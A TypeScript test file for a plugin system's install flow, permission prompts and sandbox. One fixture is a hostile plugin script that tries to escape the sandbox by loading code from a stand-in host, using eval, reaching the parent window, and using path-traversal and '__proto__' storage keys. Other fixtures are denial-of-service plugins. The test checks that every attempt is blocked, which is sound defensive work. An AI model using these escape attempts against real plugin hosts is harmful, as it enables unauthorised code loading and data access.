/** Plugins in the built interface: in their own pages, under the policies of those. */
import { manifestOf } from '@zarvo/plugin-sdk/testing'
import { accessibilityFindings } from '@zarvo/ui/gallery/browser'
import type { Page } from 'playwright-core'
import { expect, test } from 'vitest'
import { mainWindow, openInterface, person, syncStatus } from '../../../tests/interface.ts'

async function openWindow() {
  const opened = await openInterface(() => ({ account: person, sync: syncStatus() }))
  await mainWindow(opened.page).waitFor()
  await opened.page.locator('#boot').waitFor({ state: 'detached' })
  return opened
}

const background = (page: Page) =>
  page.evaluate(() => getComputedStyle(document.body).backgroundColor)

const settings = (page: Page) => page.getByRole('dialog', { name: 'Settings' })

/** It leads to what people install for as long as nothing ships with the application. */
async function openPlugins(page: Page) {
  await page.getByRole('contentinfo').getByRole('button', { name: 'Plugins' }).click()
}

test('a person finds dark colours, and keeps them for as long as their plugin is on', async () => {
  const { page } = await openWindow()
  const light = await background(page)
  await page.keyboard.press('Control+,')
  await settings(page).getByRole('button', { name: 'Appearance' }).click()
  await settings(page).getByRole('button', { name: 'Browse plugins' }).click()
  await page.getByRole('button', { name: 'Browse', exact: true }).click()
  const browse = page.getByRole('dialog', { name: 'Community plugins' })
  await browse.getByRole('button', { name: /^Midnight Themes/ }).click()
  await browse.getByRole('button', { name: 'Install', exact: true }).click()
  await browse.getByRole('button', { name: 'Enable', exact: true }).click()
  await browse.getByText('Enabled', { exact: true }).waitFor()
  expect(await accessibilityFindings(page)).toEqual([])
  await page.keyboard.press('Escape')

  await settings(page).getByRole('button', { name: 'Appearance' }).click()
  await settings(page).getByLabel('Color theme').click()
  await page.getByRole('option', { name: 'Midnight Carbon' }).click()
  await expect.poll(() => background(page)).toBe('rgb(24, 23, 22)')
  await page.reload()
  await mainWindow(page).waitFor()
  await expect.poll(() => background(page)).toBe('rgb(24, 23, 22)')

  await page.locator('#boot').waitFor({ state: 'detached' })
  await openPlugins(page)
  expect(await accessibilityFindings(page)).toEqual([])
  await settings(page).getByRole('switch', { name: 'Midnight Themes' }).click()
  await expect.poll(() => background(page)).toBe(light)
})

test('a package from a file asks before it runs, and is refused when it takes too much', async () => {
  const { page, plugins } = await openWindow()
  await openPlugins(page)
  const choose = (bundle: object) =>
    settings(page)
      .getByLabel('Install from file')
      .setInputFiles({
        name: 'notes.zarvo-plugin.json',
        mimeType: 'application/json',
        buffer: Buffer.from(JSON.stringify(bundle)),
      })
  const command = { id: 'go', title: 'Go', keybinding: 'Mod+K' }
  const files = { 'main.js': 'export default { activate() {} }' }
  await choose({ manifest: manifestOf({}, { commands: [command] }), files })
  await page.getByText('Only plugins bundled with Zarvo can use built-in handlers').waitFor()
  expect(plugins.installs.size).toBe(0)

  await choose({ manifest: manifestOf({ permissions: ['storage'] }), files })
  const isOn = settings(page).getByRole('switch', { name: 'Notes' })
  await isOn.click()
  const question = page.getByRole('dialog', { name: 'Enable Notes' })
  await question.getByText('API access: storage · sandbox network disabled').waitFor()
  expect(await isOn.getAttribute('aria-checked')).toBe('false')
  await question.getByRole('button', { name: 'Enable' }).click()
  await expect.poll(() => isOn.getAttribute('aria-checked')).toBe('true')

  await page.getByRole('button', { name: 'More options for Notes' }).click()
  await page.getByRole('menuitem', { name: 'Uninstall' }).click()
  await page
    .getByRole('dialog', { name: 'Uninstall plugin' })
    .getByRole('button', { name: 'Uninstall' })
    .click()
  await settings(page).getByText('No community plugins installed.').waitFor()
  expect(plugins.installs.size).toBe(0)
})

/** A plugin that runs this script; those of the application's own may have keys for their commands. */
function scripted(id: string, script: string, commands: object[] = []) {
  const manifest = manifestOf({ id, permissions: ['storage'] }, { commands })
  return { bundle: { manifest, files: { 'main.js': script } }, enabled: true }
}

test('what ships with the application has a page of its own, and can only be turned off', async () => {
  const { page, plugins, announce } = await openWindow()
  plugins.installs.set('zarvo.tasks', scripted('zarvo.tasks', 'export default { activate() {} }'))
  await announce('plugins')
  await page.getByTitle('Notes runtime').waitFor({ state: 'attached' })
  await openPlugins(page)
  await page.getByRole('button', { name: 'More options for Notes' }).click()
  await page.getByRole('menuitem', { name: 'Reload' }).waitFor()
  expect(await page.getByRole('menuitem', { name: 'Uninstall' }).count()).toBe(0)
  await page.keyboard.press('Escape')
  await settings(page).getByRole('switch', { name: 'Notes' }).click()
  await expect.poll(() => plugins.installs.get('zarvo.tasks')?.enabled).toBe(false)
})

/** Tries everything that would lead out of the sandbox, and keeps what each attempt was told. */
const HOSTILE = `
const opened = (target, on, off) => new Promise((resolve, reject) => {
  target[on] = resolve
  target[off] = () => reject(new Error('closed'))
})
const attempts = {
  fetch: () => fetch('https://app.zarvo/index.html'),
  socket: () => opened(new WebSocket('wss://elsewhere.example/'), 'onopen', 'onerror'),
  module: () => import('https://elsewhere.example/a.js'),
  data: () => import('data:text/javascript,export default 1'),
  script: () => importScripts('https://elsewhere.example/a.js'),
  text: () => (0, eval)('1'),
  worker: () => opened(new Worker('https://elsewhere.example/a.js'), 'onmessage', 'onerror'),
  database: () => indexedDB.open('a'),
  window: () => parent.document,
  others: (api) => api.storage.get('../acme.other'),
  prototype: (api) => api.storage.set('__proto__', 1),
  cycle: (api) => { const value = {}; value.value = value; return api.storage.set('a', value) },
  large: (api) => api.storage.set('a', 'a'.repeat(70000)),
  tasks: (api) => api.tasks.query({}),
  api: (api) => { api.storage = {} },
}
export default {
  async activate(api) {
    const told = {}
    for (const [name, attempt] of Object.entries(attempts)) {
      try {
        await attempt(api)
        told[name] = 'open'
      } catch (failure) {
        told[name] = String(failure.message)
      }
    }
    await api.storage.set('told', told)
  },
}`

test('a plugin finds every way out of its sandbox closed', async () => {
  const { page, plugins, announce } = await openWindow()
  const reached: string[] = []
  await page.context().route('https://elsewhere.example/**', (route) => {
    reached.push(route.request().url())
    const headers = { 'Access-Control-Allow-Origin': '*' }
    return route.fulfill({ contentType: 'text/javascript', body: 'postMessage(1)', headers })
  })
  plugins.installs.set('acme.notes', scripted('acme.notes', HOSTILE))
  await announce('plugins')
  const told = () => plugins.values.get('acme.notes told')
  await expect.poll(told, { timeout: 30_000 }).toBeDefined()
  expect(told()).toEqual({
    fetch: 'Failed to fetch',
    socket: 'closed',
    module: expect.stringMatching('^Failed to fetch'),
    data: expect.stringMatching('^Failed to fetch'),
    script: expect.stringMatching('failed to load'),
    text: expect.stringMatching('Content Security Policy'),
    worker: expect.stringMatching('Failed to construct|closed'),
    database: expect.stringMatching('denied'),
    window: 'parent is not defined',
    others: 'Invalid plugin storage key.',
    prototype: 'Invalid plugin storage key.',
    cycle: 'Plugin data is too complex.',
    large: 'Plugin message or value exceeds its size limit.',
    tasks: 'Plugin does not declare tasks.',
    api: expect.stringMatching('read only'),
  })
  expect(reached).toEqual([])

  plugins.installs.clear()
  await announce('plugins')
  await expect.poll(() => page.locator('iframe').count()).toBe(0)
})

test('plugins run beside others that never stop, and a key runs a command', async () => {
  const { page, plugins, announce } = await openWindow()
  const count = `export default {
    activate(api) {
      api.commands.register('count', async () => {
        await api.storage.set('count', ((await api.storage.get('count')) ?? 0) + 1)
      })
    },
  }`
  const command = { id: 'count', title: 'Count', keybinding: 'Mod+Shift+K' }
  plugins.installs.set('acme.loop', scripted('acme.loop', 'for (;;) {}'))
  plugins.installs.set(
    'acme.flood',
    scripted('acme.flood', "for (;;) postMessage({ kind: 'log', message: 'a' })"),
  )
  plugins.installs.set('zarvo.tasks', scripted('zarvo.tasks', count, [command]))
  await announce('plugins')
  const press = async () => {
    await page.keyboard.press('Control+Shift+K')
    return plugins.values.get('zarvo.tasks count')
  }
  await expect.poll(press, { timeout: 30_000 }).toBeGreaterThan(1)
})
